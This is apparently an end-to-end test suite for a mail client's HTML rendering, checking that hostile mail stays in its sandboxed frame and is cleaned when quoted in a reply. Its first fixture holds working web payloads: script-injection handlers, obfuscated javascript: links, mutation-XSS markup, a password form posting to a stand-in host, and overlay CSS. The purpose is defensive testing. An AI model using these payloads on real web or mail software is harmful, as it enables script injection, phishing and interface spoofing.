// Mail that wants out of its frame.
import assert from "node:assert/strict";
import { after, before, test } from "node:test";
import { bis, starteProgramm } from "./programm.mjs";

let p, seite;
const anfragen = [];

before(async () => {
  p = await starteProgramm({ nachrichten: 10 });
  await p.verbinde();
  seite = await p.oeffneHauptfenster();
  // Nothing of these mails may reach anything outside.
  await p.kontext.route(/boese\.example|127\.0\.0\.1:9\//, (weg) => {
    anfragen.push(weg.request().url());
    return weg.abort();
  });
});
after(() => p?.beende());

const HTML = `
<html><head>
  <meta http-equiv="refresh" content="0;url=https://boese.example/weiter">
  <base href="https://boese.example/">
  <link rel="stylesheet" href="https://boese.example/stil.css">
  <style>
    @import url(https://boese.example/import.css);
    @namespace x url(https://boese.example/x); x|p { color: red }
    body { background: url(http://127.0.0.1:9/hintergrund) }
    .decke { position: fixed; inset: 0; z-index: 2147483647; background: red }
  </style></head>
<body onload="top.gehackt = 1" onpageshow="top.gehackt = 1">
  <div class="decke">Gewonnen</div>
  <script>top.gehackt = 1</script>
  <img src="data:image/png;base64,xx" onerror="top.gehackt = 1">
  <svg onload="top.gehackt = 1"><script>top.gehackt = 1</script><a xlink:href="javascript:top.gehackt=1"><text>svg</text></a></svg>
  <iframe src="https://boese.example/rahmen" srcdoc="<script>top.gehackt=1</script>"></iframe>
  <object data="https://boese.example/objekt"></object>
  <form action="https://boese.example/kennwort" method="post"><input name="kennwort" autofocus><button>Anmelden</button></form>
  <form><input name="childNodes"><input name="replaceWith"><img name="body"><img name="querySelectorAll"></form>
  <video src="http://127.0.0.1:9/film" autoplay></video>
  <p><a id="skript" href="java&#10;script:top.gehackt=1">Skript</a>
     <a id="oben" target="_top" ping="https://boese.example/ping" href="https://boese.example/oben">Nach oben</a></p>
  <math><mtext><table><mglyph><style><img src=x onerror="top.gehackt=1"></style></mglyph></table></mtext></math>
  <table><caption><blockquote><table></table></blockquote></caption></table>
  <div data-qd-zitat="signatur"><p style="margin-top: -900px; height: 900px; background-color: red">Ausbruch</p></div>
  <section style="transform: translateY(-500px); position: sticky; margin: calc(0px - 500px) 0 0; z-index: 9">Oben</section>
  <p style='font-family:"x&#10;;position:fixed;inset:0;z-index:9;margin-top:-900px;background:red;y"'>Umbruch</p>
  <neu-es style="display: block; --a: url(http://127.0.0.1:9/a); background: var(--a)">Geladen</neu-es>
  <ul style="list-style: image-set('http://127.0.0.1:9/b' 1x); translate: 0 -500px"><li>Punkt</li></ul>
</body></html>`;

test("a hostile message stays in its frame", async () => {
  await p.steuere("deliver", {
    to: p.gegenstellen.address,
    from: "x@boese.example",
    name: '<img src=x onerror="top.gehackt=1">',
    subject: '<script>top.gehackt=1</script>"><img src=x onerror="top.gehackt=1">',
    text: "x",
    html: HTML,
  });
  await seite.getByRole("button", { name: "Abgleichen" }).click();
  await seite.locator(".qd-zeile", { hasText: "onerror" }).first().click();
  const rahmen = seite.frameLocator(".qd-mailrahmen");
  await rahmen.locator("#oben").waitFor();
  await seite.waitForTimeout(500);

  assert.equal(await seite.evaluate(() => window.gehackt), undefined);
  assert.equal(
    await rahmen
      .locator("form, input, button, iframe, object, video, script, meta[http-equiv=refresh]")
      .count(),
    0,
  );
  assert.deepEqual(anfragen, []);

  // It covers itself at most: the buttons above it still work.
  const flaeche = await seite.locator(".qd-mailrahmen").boundingBox();
  const leiste = await seite.getByRole("toolbar", { name: "Nachricht" }).boundingBox();
  assert.ok(flaeche.y >= leiste.y + leiste.height);
  await seite.getByRole("button", { name: "Merker setzen" }).click();
  await seite.getByRole("button", { name: "Merker entfernen" }).waitFor();

  // A link asks for a new window, which the program turns into a question to the system's browser.
  const adresse = seite.url();
  const [neues] = await Promise.all([
    p.kontext.waitForEvent("page"),
    rahmen.locator("#oben").evaluate((a) => a.click()),
  ]);
  await neues.close();
  await rahmen.locator("#skript").evaluate((a) => a.click());
  await seite.waitForTimeout(200);
  assert.equal(seite.url(), adresse);
  assert.equal(await seite.evaluate(() => window.gehackt), undefined);
  assert.ok(!anfragen.some((a) => a.includes("ping")));
});

test("answering it brings none of it into the editor", async () => {
  const brief = await p.neuesFenster(() =>
    seite.getByRole("button", { name: "Antworten", exact: true }).click(),
  );
  const zitat = brief.locator(".qd-insel-zitat");
  await zitat.getByText("Gewonnen").waitFor();
  await brief.waitForTimeout(300);
  assert.equal(await brief.evaluate(() => window.gehackt), undefined);
  assert.equal(
    await zitat.locator("form, input, button, iframe, object, video, script, svg, style, [onerror]").count(),
    0,
  );
  await zitat.getByText("Geladen").waitFor();
  const ausbrecher = await zitat.evaluate((ganzes) =>
    [...ganzes.querySelectorAll("*")].flatMap((e) => {
      const { position, transform, translate, zIndex } = getComputedStyle(e);
      return [position, transform, translate, zIndex].join() === "static,none,none,auto" ? [] : e.outerHTML;
    }),
  );
  assert.deepEqual(ausbrecher, []);
  assert.doesNotMatch(await zitat.innerHTML(), /127\.0\.0\.1/);

  // Margins may lift it, and it covers neither whom the answer goes to nor the answer.
  await zitat.getByText("Ausbruch").waitFor();
  for (const height of [900, 560]) {
    await brief.setViewportSize({ width: 900, height });
    await brief.getByLabel("An", { exact: true }).click();
    await brief.getByLabel("Betreff").click();
    await brief.locator(".qd-schreibfeld-text > p").first().click();
  }
});

test("the frame of a message comes to rest, whatever its width", async () => {
  await seite.bringToFront(); // behind others it draws one frame a second
  const text = "Die Prüfprotokolle liegen bei. ".repeat(12);
  await p.steuere("deliver", {
    to: p.gegenstellen.address,
    from: "x@boese.example",
    name: "X",
    subject: "So hoch wie das Fenster",
    text: "x",
    html: `<html><body><div style="height: 110vh">${text}</div></body></html>`,
  });
  await seite.getByRole("button", { name: "Abgleichen" }).click();
  await seite.locator(".qd-zeile", { hasText: "So hoch wie das Fenster" }).first().click();
  await seite.frameLocator(".qd-mailrahmen").getByText("Prüfprotokolle").first().waitFor();
  const unruhige = await seite.locator(".qd-mailrahmen").evaluate(async (rahmen) => {
    const bilder = async (n) => {
      while (n--) await new Promise(requestAnimationFrame);
    };
    const gefunden = [];
    for (let breite = 300; breite < 700; breite += 50) {
      rahmen.style.width = `${breite}px`;
      // It may take its time, but not for ever.
      let anders = 1;
      for (let versuch = 0; anders && versuch < 10; versuch++) {
        await bilder(20);
        const vorher = rahmen.clientHeight;
        anders = 0;
        for (let i = 0; i < 6; i++) {
          await bilder(1);
          if (rahmen.clientHeight !== vorher) anders++;
        }
      }
      if (anders) gefunden.push(breite);
    }
    return gefunden;
  });
  assert.deepEqual(unruhige, []);
});

test("a message that would hold the window is shown in parts, all of it once", async () => {
  const zeilen = Array.from({ length: 10_000 }, (_, i) => `<tr><td>${i}</td></tr>`).join("");
  await p.steuere("deliver", {
    to: p.gegenstellen.address,
    from: "x@boese.example",
    name: "X",
    subject: "Ohne Ende",
    text: "x",
    html: `<body><div id="um"><table>${zeilen}</table></div></body>`,
  });
  await seite.getByRole("button", { name: "Abgleichen" }).click();
  await seite.locator(".qd-zeile", { hasText: "Ohne Ende" }).first().click();
  const zellen = seite.frameLocator(".qd-mailrahmen").locator("#um > table > tbody > tr > td");
  const gelesen = [];
  for (let teil = 1; teil <= 3; teil++) {
    await seite.getByText(`Teil ${teil} von 3`).waitFor();
    const erste = String(gelesen.length);
    await bis(async () => (await zellen.allTextContents()).find(Boolean) === erste, `part ${teil}`);
    gelesen.push(...(await zellen.allTextContents()).filter(Boolean));
    if (teil < 3) await seite.getByRole("button", { name: "Nächster Teil" }).click();
  }
  assert.deepEqual(
    gelesen,
    Array.from({ length: 10_000 }, (_, i) => String(i)),
  );
});

test("an answer to it quotes the beginning and brings all of it along as a file", async () => {
  const brief = await p.neuesFenster(() =>
    seite.getByRole("button", { name: "Antworten", exact: true }).click(),
  );
  await brief.locator(".qd-insel-zitat").getByText("Sie liegt als Datei ganz bei").waitFor();
  await brief.getByRole("region", { name: "Anhänge" }).getByText("Ursprüngliche Nachricht.html").waitFor();
  await brief.getByRole("button", { name: "Senden", exact: true }).click();
  const gesendet = await bis(
    async () => (await p.steuere("sent")).find((m) => m.subject === "AW: Ohne Ende"),
    "the answer is sent",
  );
  const teile = gesendet.mime.split(/\r?\n\r?\n/).map((t) => Buffer.from(t, "base64").toString());
  assert.ok(teile.some((t) => t.includes("<td>0</td>") && t.includes("<td>9999</td>")));
});

/** A picture of so many bytes. */
function bmp(breite, hoehe) {
  const bild = Buffer.alloc(54 + breite * hoehe * 3, 90);
  bild.fill(0, 0, 54);
  bild.write("BM");
  for (const [stelle, wert] of [
    [2, bild.length],
    [10, 54],
    [14, 40],
    [18, breite],
    [22, hoehe],
    [26, 1 | (24 << 16)],
  ])
    bild.writeUInt32LE(wert, stelle);
  return `data:image/bmp;base64,${bild.toString("base64")}`;
}

test("photographs are not in an answer's text but seen in it, and a copy has them in it", async () => {
  await p.steuere("deliver", {
    to: p.gegenstellen.address,
    from: "x@boese.example",
    name: "X",
    subject: "Fotos",
    html: `<p>Anbei</p><img src="${bmp(800, 700)}"><img src="${bmp(700, 800)}">`,
  });
  await p.rufe("sync_now");
  await seite.locator(".qd-zeile", { hasText: "Fotos" }).click();
  await seite.locator(".qd-lesen:not([inert]) h1", { hasText: "Fotos" }).waitFor();
  const brief = await p.neuesFenster(() =>
    seite.getByRole("button", { name: "Antworten", exact: true }).click(),
  );
  const bild = brief.locator(".qd-insel-zitat img").first();
  await bis(() => bild.evaluate((b) => b.naturalWidth === 800), "it is seen");
  const adresse = await bild.getAttribute("src");
  assert.match(adresse, /^\/briefbild\//);

  await bild.click();
  await brief.evaluate(() => {
    const alles = document.createRange();
    alles.selectNodeContents(document.querySelector(".qd-insel-zitat blockquote"));
    getSelection().removeAllRanges();
    getSelection().addRange(alles);
  });
  // Other programs take it from the clipboard, and perhaps when the letter has gone.
  await brief.evaluate(() =>
    addEventListener("copy", (e) => (window.kopie = e.clipboardData.getData("text/html")), { once: true }),
  );
  await brief.keyboard.press("Control+c");
  const kopie = await bis(() => brief.evaluate(() => window.kopie), "it is copied");
  assert.equal(kopie.match(/src="data:image\/bmp;base64,/g).length, 2);
  await brief.locator(".qd-schreibfeld-text > p").first().click();
  await brief.keyboard.press("Control+v");
  await brief.locator('.qd-schreibfeld-text > p img[src^="data:image/bmp"]').first().waitFor();

  await brief.keyboard.press("Escape");
  await brief.getByRole("button", { name: "Verwerfen", exact: true }).click();
  const da = () => seite.evaluate(async (a) => (await fetch(a)).status, adresse);
  await bis(async () => (await da()) === 404, "nobody needs it any more");
});
